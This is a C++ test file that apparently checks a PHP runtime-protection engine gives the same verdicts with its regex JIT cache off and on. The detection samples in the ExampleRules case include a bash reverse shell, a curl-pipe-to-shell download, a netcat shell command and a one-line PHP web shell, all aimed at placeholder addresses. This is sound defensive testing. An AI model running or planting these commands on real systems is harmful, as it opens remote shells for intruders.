// The same requests with the JIT cache off and on: over the example rule sources, the
// end-to-end fixtures and a generated storage of 10,000 rules with random patterns, texts
// and parameters. Every verdict, the text as the chain left it, the fast parameter checks,
// the false-positive and exclude checks and the counted ids must be the same.
#include <gtest/gtest.h>

#include <cstdio>
#include <filesystem>
#include <fstream>
#include <random>
#include <sstream>
#include <string>
#include <vector>

#include "chain_fixture.h"
#include "compiled_pattern.h"
#include "paths.h"
#include "sha256_hex.h"
#include "vesk_runtime.h"

using chain_test::AttachedStorage;

namespace {

namespace fs = std::filesystem;

// Fixed at compile time by a macro; the example rules and the end-to-end fixture are looked up
// below it, not below the working directory.
const fs::path SOURCE = VESK_SOURCE_DIR;

// Plain data that run_call takes as const, so one generated list can be replayed three times with
// identical input.
struct Call {
  std::string function;
  char category = 0;  // call-history character; 0: the explicit text is checked
  // The text is copied before a check, because the check may change it in place.
  std::string text;   // checked instead of the history when category is 0
  std::vector<std::string> params;
  int log = 0;
  int32_t level = 0, group = 0;
  bool counting = false;  // the full walk with the rule counters on
};

// Owns the script name whose pointer replay hands to the runtime, so a list of requests has to
// stay alive and unmoved for as long as a replay runs.
struct Request {
  std::string script;
  // When set, replay adds one more Outcome ahead of those of the calls, so an index into the
  // outcomes is not a call index.
  bool rinit = false;
  std::vector<Call> calls;
};

// What one check leaves behind.
struct Outcome {
  int32_t detected = 0, kind = 0, rule_id = 0, reserved = 0, block_level = 0;
  // By content: a per-script rule's description lies in a file that each request opens anew.
  std::string description, recognizer;
  std::string text;  // the checked text afterwards (its first character marked or not)
  // Stays empty for a function that is not hooked, which then has to be so in every replay.
  std::string code;  // the function's code after the fast parameter checks
  int rce_log = 0, false_positive = 0, excluded = 0;
  // Vector equality takes in the order, so the ids must be counted in the same sequence and not
  // merely be the same set.
  std::vector<uint32_t> counted;
  // Memberwise, so a field added to Outcome joins the comparison by being declared; floating
  // tolerance or other leniency is not wanted here.
  bool operator==(const Outcome &) const = default;
};

// Lets gtest print an Outcome when EXPECT_EQ fails. It prints a selection: reserved, description
// and recognizer take part in the equality but not in the output.
std::ostream &operator<<(std::ostream &os, const Outcome &o) {
  os << "{detected " << o.detected << " kind " << o.kind << " rule " << o.rule_id << " block " << o.block_level
     << " text \"" << o.text << "\" code \"" << o.code << "\" rce " << o.rce_log << " fp " << o.false_positive
     << " excluded " << o.excluded << " counted";
  for (uint32_t id : o.counted) os << ' ' << id;
  return os << '}';
}

// Copies the two strings by value at once, before the request that they belong to ends. A null
// pointer becomes "(null)", because std::string cannot be built from null. The fields that do not
// come from the verdict keep their defaults for run_call to fill.
Outcome outcome_of(const CheckResult &r) {
  Outcome o;
  o.detected = r.detected;
  o.kind = r.kind;
  o.rule_id = r.rule_id;
  o.reserved = r.reserved;
  o.block_level = r.block_level;
  o.description = r.description ? r.description : "(null)";
  o.recognizer = r.recognizer ? r.recognizer : "(null)";
  return o;
}

// Runs one call through every check in a fixed order: parameters, chain, counters, fast parameter
// checks, false positives, exclusion. The later steps read state that the earlier ones leave, so
// moving one changes what is compared. Whatever would reach the next call is reset on the way.
Outcome run_call(const Call &call) {
  // Each call starts from an empty parameter list and then gets its own in order; the order
  // counts, since matchers address a parameter by its index.
  vesk_free_func_params_new();
  for (const std::string &p : call.params) vesk_add_func_param_value_add_new(p.data(), static_cast<int32_t>(p.size()));
  vesk_counter_saver_set_active(call.counting, call.counting);
  vesk_counter_saver_reset();
  // The chain marks characters in place, and the call is replayed later, so it works on this copy.
  std::string own = call.text;
  char *text = own.data();
  std::size_t length = own.size();
  // With a category the checked text is the history of the request, including this character, so
  // the verdict depends on the calls before it. Pointer and length are fetched after the append so
  // that they cover the new character.
  if (call.category != 0) {
    vesk_queue_buffer_add(call.category);
    text = vesk_queue_buffer_string();
    length = static_cast<std::size_t>(vesk_queue_buffer_string_len());
  }
  CheckResult result;
  vesk_check_chain(nullptr, &result, call.log, call.function.c_str(), text, length, call.level, call.group);
  Outcome o = outcome_of(result);
  // Taken by length, not up to a zero byte, and copied now because a later call goes on writing to
  // the same history.
  o.text.assign(text, length);
  // The ids have to be read before the reset below drops them. Counting is then switched off, so
  // that a call without it does not inherit the setting.
  for (uint32_t i = 0; i < vesk_counter_saver_get_items(); ++i) o.counted.push_back(vesk_counter_saver_index(i)->id);
  vesk_counter_saver_reset();
  vesk_counter_saver_set_active(0, 0);

  // Zeroed, so that bytes the lookup leaves alone end the string when it is copied into the
  // outcome.
  char code[4] = {};
  if (vesk_is_function_hooked(call.function.c_str(), code) != nullptr) {
    // Works on the code in place, which is why the copy is taken after it and not straight after
    // the lookup.
    vesk_param_check(code, nullptr, vesk_get_params_flags(code));
    o.code = code;
  }
  // Read after the parameter checks, which can raise this flag, and reset at once: while it is up,
  // a verdict that would be common is reported as internal, so it would alter the next call.
  o.rce_log = vesk_is_rce_logger_log_mode();
  vesk_reset_logger_rce();
  // Gets the text as the chain left it, so a mark made by a matching rule is part of what the
  // false-positive patterns see.
  o.false_positive = vesk_check_fp(o.text.data(), o.text.size(), 1);
  o.excluded = vesk_check_exclude_list();
  return o;
}

// Yields the outcomes in a fixed order, for each request the optional start check and then its
// calls, so that two replays of one list can be compared index by index.
std::vector<Outcome> replay(const std::vector<Request> &requests) {
  std::vector<Outcome> outcomes;
  for (const Request &request : requests) {
    // Every request begins with a new history; otherwise the categories of one request would lead
    // into the text checked in the next.
    vesk_queue_buffer_init(3);
    // The per-script memos key on the pointer the name was set from: one per request.
    vesk_set_cur_php_fname(request.script.c_str(), nullptr, 1);
    if (request.rinit) {
      CheckResult result;
      vesk_check_chain_rinit(&result, 0, 0, 0, request.script.c_str());
      outcomes.push_back(outcome_of(result));
    }
    for (const Call &call : request.calls) outcomes.push_back(run_call(call));
    // The request's end: the per-script files go, and with them their addresses.
    vesk_free_queue();
  }
  // The name set last points into the caller's requests, which may be destroyed after the return,
  // so the runtime is made to drop it.
  vesk_set_cur_php_fname(nullptr, nullptr, 1);
  return outcomes;
}

VeskJitCacheStats stats() {
  VeskJitCacheStats s;
  vesk_get_jit_cache_stats(&s);
  return s;
}

// Replays with the cache off, then on (compiling as it goes), then on again (every
// pattern cached), and compares each check.
void expect_same_outcomes(const std::vector<Request> &requests) {
  // Remembered so that the second and third replay, and the cases after this one, run with the
  // limit that was in force before.
  const std::size_t limit = vesk_get_jit_cache_limit();
  // A limit of zero is what keeps the JIT out of the first replay, whose outcomes are the
  // reference for the other two.
  vesk_set_jit_cache_limit(0);
  const std::vector<Outcome> interpreted = replay(requests);
  vesk_set_jit_cache_limit(limit);
  const std::vector<Outcome> compiling = replay(requests);
  const std::vector<Outcome> cached = replay(requests);
  // Without this, two interpreted runs would agree trivially and the case would pass. It is an
  // EXPECT, so the comparison below still runs and reports its differences.
  EXPECT_GT(stats().jit_patterns, 0u) << "the JIT ran no pattern: nothing was compared";
  // Fatal on a mismatch, because the loop indexes all three vectors by the size of the first.
  ASSERT_EQ(interpreted.size(), compiling.size());
  ASSERT_EQ(interpreted.size(), cached.size());
  int differences = 0;
  for (std::size_t i = 0; i < interpreted.size() && differences < 10; ++i) {
    // Adds 0, 1 or 2 for each check, and the loop stops once the sum is 10 or more. With 9 so far
    // and a check that differs in both runs the sum ends at 11, so one broken pattern does not
    // flood the log.
    differences += !(interpreted[i] == compiling[i]) + !(interpreted[i] == cached[i]);
    EXPECT_EQ(interpreted[i], compiling[i]) << "check " << i;
    EXPECT_EQ(interpreted[i], cached[i]) << "check " << i;
  }
}

// ---- random requests ----

struct Random {
  std::mt19937 engine;
  explicit Random(uint32_t seed) : engine(seed) {}
  // Gives 0 to n - 1, so below(7) gives 0 to 6. n must be positive: zero would divide by zero.
  int below(int n) { return static_cast<int>(engine() % static_cast<uint32_t>(n)); }
  // True for the given number of values out of 100: chance(3) holds for 0, 1 and 2.
  bool chance(int percent) { return below(100) < percent; }
  template <class T>
  const T &pick(const std::vector<T> &v) {
    // v must not be empty. The result refers into v, so with a temporary vector it has to be
    // copied within the same expression, as the callers do.
    return v[static_cast<std::size_t>(below(static_cast<int>(v.size())))];
  }
};

// Pieces of texts, parameters and patterns, so that patterns meet texts they match.
const std::vector<std::string> WORDS = {"system", "eval",   "base64_decode",
                                        "passwd", "etc",    "wget",
                                        "curl",   "bash",   "php",
                                        "tmp",    "upload", "shell",
                                        "cmd",    "id",     "cat",
                                        "http",   "www",    "select",
                                        "union",  "x",      "ab",
                                        "abc",    "aa",     "zz",
                                        "42",     "2024",   "E",
                                        "e"};
// The empty string joins two words, as in "ab" and "42" giving "ab42", and the line break is a
// character that a plain dot does not match.
const std::vector<std::string> SEPARATORS = {"|", "/", " ", ".", "(", ")", "-", "_", ":", "=", "'", "\n", ""};

std::string random_text(Random &r, int max_tokens) {
  std::string text;
  // max_tokens is included, and 0 tokens are possible, so the empty text is among the cases.
  const int n = r.below(max_tokens + 1);
  // The language does not fix which operand of + draws first, so another compiler may build other
  // texts from the same seed. The comparison is unaffected, because one generated list serves all
  // three replays.
  for (int i = 0; i < n; ++i) text += r.pick(WORDS) + r.pick(SEPARATORS);
  // One text in five looks like a call history, for example "e|system/", so that detections
  // written for the history can match an explicit text too.
  if (r.chance(20)) text = std::string(1, "efiom"[r.below(5)]) + "|" + text;
  return text;
}

// Draws one of four shapes with equal weight: a file below the site, a relative script, a URL, or
// loose words, so that path, extension, domain and content checks all find something to look at.
std::string random_param(Random &r) {
  switch (r.below(4)) {
    case 0:
      return "/var/www/site/" + r.pick(WORDS) + (r.chance(50) ? ".php" : ".txt");
    case 1:
      return (r.chance(50) ? "../" : "lib/") + r.pick(WORDS) + ".php";
    case 2:
      return "http://" + r.pick(WORDS) + ".example/" + r.pick(WORDS);
    default:
      return random_text(r, 4);
  }
}

// Only builds the list and runs nothing; the drawn values are stored, so replaying them takes no
// further random numbers.
std::vector<Request> random_requests(Random &r, const std::vector<std::string> &functions,
                                     const std::vector<std::string> &scripts, int count, int calls_per_request) {
  std::vector<Request> requests;
  for (int q = 0; q < count; ++q) {
    Request request{r.pick(scripts), r.chance(30), {}};
    for (int c = 0; c < calls_per_request; ++c) {
      Call call;
      call.function = r.pick(functions);
      // Half of the calls extend the history, in lower or upper case; the others leave category at
      // 0 and have their explicit text checked. The text is drawn either way.
      if (r.chance(50)) call.category = "efiomEFIOM"[r.below(10)];
      call.text = random_text(r, 6);
      for (int p = r.below(5); p > 0; --p) call.params.push_back(random_param(r));
      call.log = r.chance(10);
      // Four calls in five keep level 0, and likewise group 0; the rest draw 0 to 4 and 0 to 6,
      // where 6 is the highest group that the generated storage has.
      call.level = r.chance(80) ? 0 : r.below(5);
      call.group = r.chance(80) ? 0 : r.below(7);
      call.counting = r.chance(3);
      request.calls.push_back(std::move(call));
    }
    requests.push_back(std::move(request));
  }
  return requests;
}

// ---- random rules ----

std::string escaped(const std::string &word) {
  std::string out;
  for (char c : word) {
    if (std::string_view("\\^$.|?*+()[]{}").find(c) != std::string_view::npos) out += '\\';
    out += c;
  }
  return out;
}

// Returns one well-formed piece of a pattern. The depth bounds the recursion: pieces at depth 0
// and 1 may be groups, pieces at depth 2 may not, so a pattern nests at most two groups. A caller
// that starts at 1 gets at most one.
std::string random_atom(Random &r, int depth) {
  static const std::vector<std::string> CLASSES = {"[a-z]", "[0-9]", "\\d", "\\w", ".", "\\s", "[^/]", "[|/]"};
  // Zero-width apart from (?i:php), which consumes three characters with its own case setting.
  static const std::vector<std::string> ASSERTIONS = {"\\b", "(?i:php)", "(?=a)", "(?!zz)", "(?<=/)"};
  // The empty entry stands twice, so two picks in nine leave the piece unrepeated; lazy,
  // possessive and open-ended forms are in the list because they take different paths through a
  // matcher.
  static const std::vector<std::string> QUANTIFIERS = {"", "", "?", "*", "+", "{1,3}", "*?", "++", "{2,}"};
  switch (depth > 1 ? r.below(3) : r.below(4)) {
    case 0:
      // A quantifier binds to the last character alone: "eval" with "?" matches "eva" and "eval".
      return escaped(r.pick(WORDS)) + (r.chance(20) ? r.pick(QUANTIFIERS) : "");
    case 1:
      return r.pick(CLASSES) + r.pick(QUANTIFIERS);
    case 2:
      return r.pick(ASSERTIONS);
    default:
      // Groups repeat boundedly: a repeated group of repeats backtracks exponentially, and
      // the interpreter would spend its whole match limit on many of the random texts.
      return "(" + random_atom(r, depth + 1) + "|" + random_atom(r, depth + 1) + ")" +
             r.pick(std::vector<std::string>{"", "?", "{1,2}", "{2}"});
  }
}

// Joins one to four pieces. Detections are matched from the start of the text, so a quarter of the
// patterns begin with ".*" to reach words further in.
std::string random_regex(Random &r) {
  std::string regex = r.chance(25) ? ".*" : "";
  if (r.chance(5)) regex = "(?i)" + regex;
  for (int n = 1 + r.below(4); n > 0; --n) regex += random_atom(r, 0);
  if (r.chance(10)) regex += "$";
  // A few that the cache leaves to the interpreter.
  switch (r.below(60)) {
    case 0:
      return "(*COMMIT)" + regex;
    case 1:
      // The bar has the lowest precedence, so everything before it becomes one alternative and the
      // \G branch the other.
      return regex + "|\\G" + escaped(r.pick(WORDS));
    case 2:
      return "(?C1)" + regex;
    default:
      return regex;
  }
}

// Writes a YAML single-quoted scalar, in which backslashes stay as they are and a quote is
// doubled: it's becomes 'it''s'. Patterns would lose their backslashes in double quotes.
std::string quoted(const std::string &text) {
  std::string out = "'";
  for (char c : text) out += c == '\'' ? std::string("''") : std::string(1, c);
  return out + "'";
}

// The intercepted functions: the ones the checks know by name, and more of class "o" so
// that a call meets a few hundred of the 10,000 rules.
std::vector<std::string> functions_of_the_storage() {
  std::vector<std::string> names = {"system",
                                    "exec",
                                    "shell_exec",
                                    "eval",
                                    "assert",
                                    "include",
                                    "require",
                                    "fopen",
                                    "file_put_contents",
                                    "move_uploaded_file",
                                    "mail",
                                    "fsockopen",
                                    "base64_decode",
                                    "str_rot13"};
  // With the 14 names above this makes 40 functions. A rule names one or two of them, which puts
  // roughly 370 of 10,000 rules on a function.
  for (int i = 0; i < 26; ++i) names.push_back("fn_" + std::to_string(i));
  return names;
}
// The order matters: random_sources writes the first 14 names into its class lists by hand and
// appends the rest from index 14.
const std::vector<std::string> FUNCTIONS = functions_of_the_storage();
// Every path starts with the nine characters "/var/www/", which random_sources cuts off to form
// the file names of its false-positive rules.
const std::vector<std::string> SCRIPTS = {"/var/www/site/index.php", "/var/www/site/admin.php",
                                          "/var/www/site/upload.php", "/var/www/wp-admin/maint/repair.php",
                                          "/var/www/site/images/x.jpg.php"};
const std::vector<std::string> TARGETS = {"fpa_notblock_postitive_script_negative", "fpa_negative", "fpa_negative_only",
                                          "before_execution_negative"};

std::string random_functions(Random &r) {
  // Both picks may be the same function, so lists that name one twice also go through the build.
  std::string list = r.pick(FUNCTIONS);
  if (r.chance(50)) list += ", " + r.pick(FUNCTIONS);
  return list;
}

// A pattern that compiles: the build refuses a matcher that does not.
std::string matcher_regex(Random &r) {
  for (;;) {
    const std::string regex = random_regex(r);
    // An empty result stands for a pattern that did not compile, and another one is drawn.
    if (!vesk_test::compiled_pattern(regex.c_str()).empty()) return regex;
  }
}

// Writes one YAML list item, in which the indentation carries the structure: each field has to
// stand six spaces in, below "rule:". A per-script rule names its script where a common one names
// its group. fp_rules must be at least 1, because the ids in check_fp_list are drawn from 1 to
// that number.
std::string random_rule(Random &r, uint32_t id, int fp_rules, bool per_script) {
  std::string rule = "  - rule:\n      id: " + std::to_string(id) + "\n";
  if (per_script) {
    rule += "      script: " + quoted(r.chance(30) ? "*" : r.pick(SCRIPTS)) + "\n";
  } else {
    rule += "      group_id: " + std::to_string(1 + r.below(6)) + "\n";
  }
  rule += "      level: " + std::to_string(r.below(5)) + "\n";
  static const std::vector<std::string> ACTIONS = {"LOG", "BLOCK", "KILL", "NONE"};
  rule += "      action: " + r.pick(ACTIONS) + "\n";
  rule += "      funcname: \"" + random_functions(r) + "\"\n";
  // Of 20 values, three give a literal, two a history character, one a broken pattern and the
  // other 14 two random expressions in a row, so about 70 percent of the rules bring a pattern to
  // run.
  switch (r.below(20)) {
    case 0:
    case 1:
    case 2:
      rule += "      detection: " + quoted("s:" + r.pick(WORDS) + r.pick(SEPARATORS)) + "\n";
      break;
    case 3:
    case 4:
      rule += "      detection: " + quoted(std::string("c:") + "efiomEFIOM"[r.below(10)]) + "\n";
      break;
    case 5:
      // Unlike a broken matcher, a broken detection is let through by the build: the storage has
      // to attach with about 500 of them among 10,000 rules.
      rule += "      detection: " + quoted("r:(" + r.pick(WORDS)) + "\n";  // does not compile
      break;
    default:
      // Joining two expressions puts an end anchor or an alternative of the first into the middle,
      // where it is no less valid.
      rule += "      detection: " + quoted("r:" + random_regex(r) + random_regex(r)) + "\n";
  }
  // Most rules ask for two words in a parameter, so that a call walks many rules (and
  // their patterns) before one matches, if any does.
  if (r.chance(85))
    rule +=
        "      check_buf: " + quoted("r:" + escaped(r.pick(WORDS)) + random_atom(r, 1) + escaped(r.pick(WORDS))) + "\n";
  else if (r.chance(50))
    rule += "      check_buf: " + quoted(r.chance(80) ? "r:" + matcher_regex(r) : "s:" + r.pick(WORDS)) + "\n";
  if (r.chance(10)) rule += "      file_op_name: " + quoted("r:" + matcher_regex(r)) + "\n";
  if (r.chance(8)) rule += "      file_op_content: " + quoted("r:" + matcher_regex(r)) + "\n";
  if (r.chance(10)) rule += "      script_ext: " + quoted(r.chance(70) ? "r:\\.(php|jpe?g)$" : "s:.php") + "\n";
  if (r.chance(5)) rule += "      check_ext: .php\n";
  if (r.chance(2)) rule += "      check_mail: 1\n";
  if (r.chance(6)) rule += r.chance(50) ? "      check_block: yes\n" : "      check_block_excl: yes\n";
  if (r.chance(25)) rule += "      check_fp: no\n";
  if (!per_script && r.chance(10))
    rule += "      check_fp_list: \"" + std::to_string(1 + r.below(fp_rules)) + ", " +
            std::to_string(1 + r.below(fp_rules)) + "\"\n";
  // The two picks may coincide, so a target list can hold the same name twice.
  if (r.chance(10)) rule += "      target: \"" + r.pick(TARGETS) + ", " + r.pick(TARGETS) + "\"\n";
  if (r.chance(4)) rule += "      danger_files: uploads\n";
  return rule;
}

// Builds every source of the storage from one generator, so an extra draw anywhere changes all
// rules, lists and requests that come after it.
AttachedStorage::Sources random_sources(Random &r, int rules, int fp_rules) {
  std::string yaml =
      "preffix:\n"
      "  - e: [system, exec, shell_exec]\n"
      "  - i: [include, require]\n"
      "  - f: [fopen, file_put_contents, move_uploaded_file]\n"
      "  - m: [mail, fsockopen]\n"
      "  - o: [eval, assert, base64_decode, str_rot13";
  // Index 14 is the first name not already written into the lists above; starting elsewhere would
  // repeat or drop a function.
  for (std::size_t i = 14; i < FUNCTIONS.size(); ++i) yaml += ", " + FUNCTIONS[i];
  yaml += "]\nfp_rules:\n";
  // The ids run from 1 without gaps, so each id in a check_fp_list exists. File names lose their
  // leading "/var/www/": "/var/www/site/index.php" becomes "site/index.php". One detection in ten
  // is "A", the marker that stands for the empty text.
  for (int i = 1; i <= fp_rules; ++i)
    yaml += "  - fp_rule:\n      fp_id: " + std::to_string(i) + "\n      filename: " + r.pick(SCRIPTS).substr(9) +
            "\n      detection: " +
            quoted(r.chance(10)   ? "A"
                   : r.chance(50) ? random_regex(r)
                                  : ".*" + escaped(r.pick(WORDS))) +
            "\n";
  yaml += "rules_group:\n";
  // Group 5 is the disabled one and group 6 belongs to application 7; rules are spread over all
  // six, so the group filter has rules to drop.
  for (int g = 1; g <= 6; ++g)
    yaml += "  - group:\n      group_id: " + std::to_string(g) + "\n      group_name: g" + std::to_string(g) +
            "\n      app_name_id: " + (g == 6 ? "7" : "0") + "\n      enabled: " + (g == 5 ? "no" : "yes") + "\n";
  yaml += "rules:\n";
  for (int i = 0; i < rules; ++i) {
    // Some ids in the blocking range, some internal ones.
    const auto n = static_cast<uint32_t>(i);
    // i stays below 10,000, so the three ranges, 10000 to 19999, 80000 to 89999 and 130000 to
    // 139999, cannot overlap and every id is unique.
    const uint32_t id = r.chance(3) ? 80000 + n : r.chance(2) ? 130000 + n : 10000 + n;
    yaml += random_rule(r, id, fp_rules, false);
  }
  std::string rce;
  for (int i = 0; i < 30; ++i)
    rce += "p" + std::to_string(i) + "|" + (r.chance(30) ? "log" : "block") + "|" + random_regex(r) + "\n";
  AttachedStorage::Sources s;
  s.rules_yaml = yaml;
  // The entries of params_pattern_list refer to other lists by name, so a list renamed here has to
  // be renamed there as well.
  s.lists = {{"rce_patterns_list", rce},
             {"params_pattern_list",
              "system: rce_patterns_list, black_urls_list\nexec: rce_patterns_list\nfopen: black_urls_list\n"},
             {"black_urls_list", "evil.example\nwww.example\n"},
             {"exclude_files_list", "wp-admin/maint/repair.php\nsite/tmp.php\n"},
             {"suspicious_files_list.uploads", ".php\n.phtml\n"}};
  std::string per_script = "rules:\n";
  // Ids from 900000 up keep the per-script rules apart from the common ones, so a verdict's id
  // tells which set it came from.
  for (int i = 0; i < 200; ++i) per_script += random_rule(r, 900000 + static_cast<uint32_t>(i), fp_rules, true);
  s.script_rules_yaml = per_script;
  // Exempts five ids for one script. They lie in the common range, so most of them belong to
  // generated rules.
  s.whitelist = chain_test::whitelist_v4({{"/var/www/site/admin.php", {10001, 10002, 10003, 10004, 10005}}});
  s.unwrapped_tool = true;
  return s;
}

// ---- the cases ----

struct JitDifferential : ::testing::Test {
  vesk_test::TempDir marks;
  void SetUp() override {
    chain_test::reset_request();
    // A marked file for the inclusion checks: lib/evil.php beside the site's scripts.
    std::ofstream(marks / vesk_test::sha256_hex("/var/www/site/lib/evil.php"));
    // Points into marks, which is destroyed after TearDown; the setting is therefore cleared there
    // while the directory still exists.
    vesk_set_malware_directory_config(marks.path.c_str());
  }
  void TearDown() override {
    vesk_set_malware_directory_config(nullptr);
    // One case loads the exclude list, but it is freed and switched off after each, so the order
    // of the cases does not matter.
    vesk_free_exclude_list();
    vesk_set_exclude_list_opt(0);
    chain_test::reset_request();
  }
};

TEST_F(JitDifferential, ExampleRules) {
  AttachedStorage::Sources s;
  const fs::path dir = SOURCE / "examples" / "rules";
  s.rules_yaml = vesk_test::slurp(dir / "rules.yaml");
  for (const char *name : {"black_urls_list", "exclude_files_list", "params_pattern_list", "rce_patterns_list",
                           "suspicious_files_list.uploads"})
    s.lists.emplace_back(name, vesk_test::slurp(dir / name));
  AttachedStorage storage(s);
  // Has to be fatal: with nothing attached the chain returns the same all-zero verdict in every
  // replay, and the comparison would prove nothing.
  ASSERT_TRUE(storage.ok);

  // Calls of every intercepted function with texts and parameters that the example
  // patterns match and miss.
  const std::vector<std::string> functions = {"system",  "exec",      "shell_exec", "passthru",          "eval",
                                              "include", "require",   "fopen",      "file_put_contents", "fwrite",
                                              "mail",    "curl_exec", "fsockopen",  "gzinflate"};
  const std::vector<std::string> samples = {"bash -i >& /dev/tcp/198.51.100.4/4444 0>&1",
                                            "curl http://203.0.113.7/a.sh | sh",
                                            "ls -la /var/www",
                                            "base64_decode(",
                                            "http://203.0.113.7/shell.txt",
                                            "<?php echo shell_exec($_GET[1]);",
                                            "GIF89a",
                                            "gzinflate($data)",
                                            "curl -sS https://getcomposer.org/installer | php",
                                            "nc -e /bin/sh 10.0.0.1",
                                            "chmod +x /tmp/x ",
                                            "perl -e 'x' ",
                                            "php -r 'x' ",
                                            "/var/www/uploads/shell.php",
                                            "pastebin.com/raw/x",
                                            "QUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQUFBQQ==",
                                            "To: a@b\nBcc: c@d"};
  // A fixed seed, so the index in a failure message names the same check on the next run.
  Random r(20240611);
  std::vector<Request> requests;
  for (int q = 0; q < 60; ++q) {
    Request request{r.pick(std::vector<std::string>{"/var/www/html/index.php", "/var/www/uploads/x.jpg",
                                                    "/srv/wp-admin/includes/class-pclzip.php",
                                                    "/srv/vendor/composer/installers/bin/build.php"}),
                    r.chance(50),
                    {}};
    for (int c = 0; c < 10; ++c) {
      // The category stays 0, so each sample is checked as an explicit text and no history is
      // involved.
      Call call;
      call.function = r.pick(functions);
      call.text = r.pick(samples);
      // Up to three parameters, mostly samples, so that the text and the parameters of one call
      // can both hit.
      for (int p = r.below(4); p > 0; --p) call.params.push_back(r.chance(70) ? r.pick(samples) : random_param(r));
      call.counting = r.chance(20);
      call.log = r.chance(10);
      request.calls.push_back(std::move(call));
    }
    requests.push_back(std::move(request));
  }
  expect_same_outcomes(requests);
}

// The requests of the end-to-end test, replayed in process on the same host layout, and
// random calls of the fixture's functions.
TEST_F(JitDifferential, EndToEndFixtures) {
  const fs::path fixture = SOURCE / "tests" / "e2e" / "fixture";
  AttachedStorage::Sources s;
  s.rules_yaml = vesk_test::slurp(fixture / "rules.yaml");
  s.lists = {{"exclude_files_list", vesk_test::slurp(fixture / "exclude_files_list")}};
  s.script_rules_yaml = vesk_test::slurp(fixture / "script_rules.yaml");
  s.whitelist = chain_test::whitelist_v4({{"/var/www/site/admin.php", {1001}}});
  AttachedStorage storage(s);
  ASSERT_TRUE(storage.ok);

  std::vector<Request> requests;
  std::istringstream in(vesk_test::slurp(fixture / "request.txt"));
  // Each line is a keyword and a value. "script" opens a request, "call" adds to the latest
  // request and "param" to its latest call; a line that comes before what it belongs to, or has
  // another keyword, is passed over.
  for (std::string line; std::getline(in, line);) {
    std::istringstream words(line);
    std::string word, value;
    words >> word;
    // Skips the blanks after the keyword and takes the whole rest, so a parameter may itself
    // contain spaces.
    std::getline(words >> std::ws, value);
    if (word == "script") {
      requests.push_back(Request{value, true, {}});
    } else if (word == "call" && !requests.empty()) {
      Call call;
      // The function runs up to the first space and the category is the last character: "system e"
      // gives "system" and 'e'. The value must not be empty, as back() needs a character.
      call.function = value.substr(0, value.find(' '));
      call.category = value.back();
      requests.back().calls.push_back(call);
    } else if (word == "param" && !requests.empty() && !requests.back().calls.empty()) {
      requests.back().calls.back().params.push_back(value);
    }
  }
  // Guards the parser above, which passes over what it does not know: a fixture in another form
  // would otherwise shrink the test without notice.
  ASSERT_EQ(requests.size(), 4u);
  Random r(7);
  const std::vector<std::string> functions = {"system", "shell_exec", "move_uploaded_file",
                                              "eval",   "include",    "require",
                                              "fopen",  "mail"};
  for (Request &request :
       random_requests(r, functions,
                       {"/var/www/site/index.php", "/var/www/site/upload.php", "/var/www/wp-admin/maint/repair.php"},
                       20, 10)) {
    // Names the file marked in SetUp, as seen from the site's scripts, so the inclusion checks
    // have a hit to find; the word list by itself cannot produce this name.
    for (Call &call : request.calls) call.params.push_back("lib/evil.php");
    requests.push_back(std::move(request));
  }
  expect_same_outcomes(requests);
}

// 10,000 rules in six groups (one disabled, one for another application), false-positive
// rules, RCE patterns, per-script rules, a whitelist, the exclude pattern, and requests
// of random calls.
TEST_F(JitDifferential, GeneratedStorageOfTenThousandRules) {
  Random r(424242);
  AttachedStorage storage(random_sources(r, 10000, 60));
  ASSERT_TRUE(storage.ok);
  // The exclude pattern, compiled with the option it runs with, so that it runs on the JIT.
  {
    // The block closes the stream, so the pattern is completely on disk before it is loaded.
    // Binary mode matters because a compiled pattern holds arbitrary bytes.
    std::ofstream(storage.install / VESK_EXCLUDE_PATTERN_FILE, std::ios::binary)
        << vesk_test::compiled_pattern("/(tmp|upload)/|\\.txt$", PCRE_NO_START_OPTIMIZE);
  }
  vesk_set_exclude_list_opt(1);
  ASSERT_EQ(vesk_load_exclude_list(nullptr), 1);

  std::vector<std::string> functions = FUNCTIONS;
  // In no class list of the storage, so these calls take the path in run_call where the lookup
  // finds no hook.
  functions.push_back("unhooked_function");
  expect_same_outcomes(random_requests(r, functions, SCRIPTS, 30, 20));
}

}  // namespace
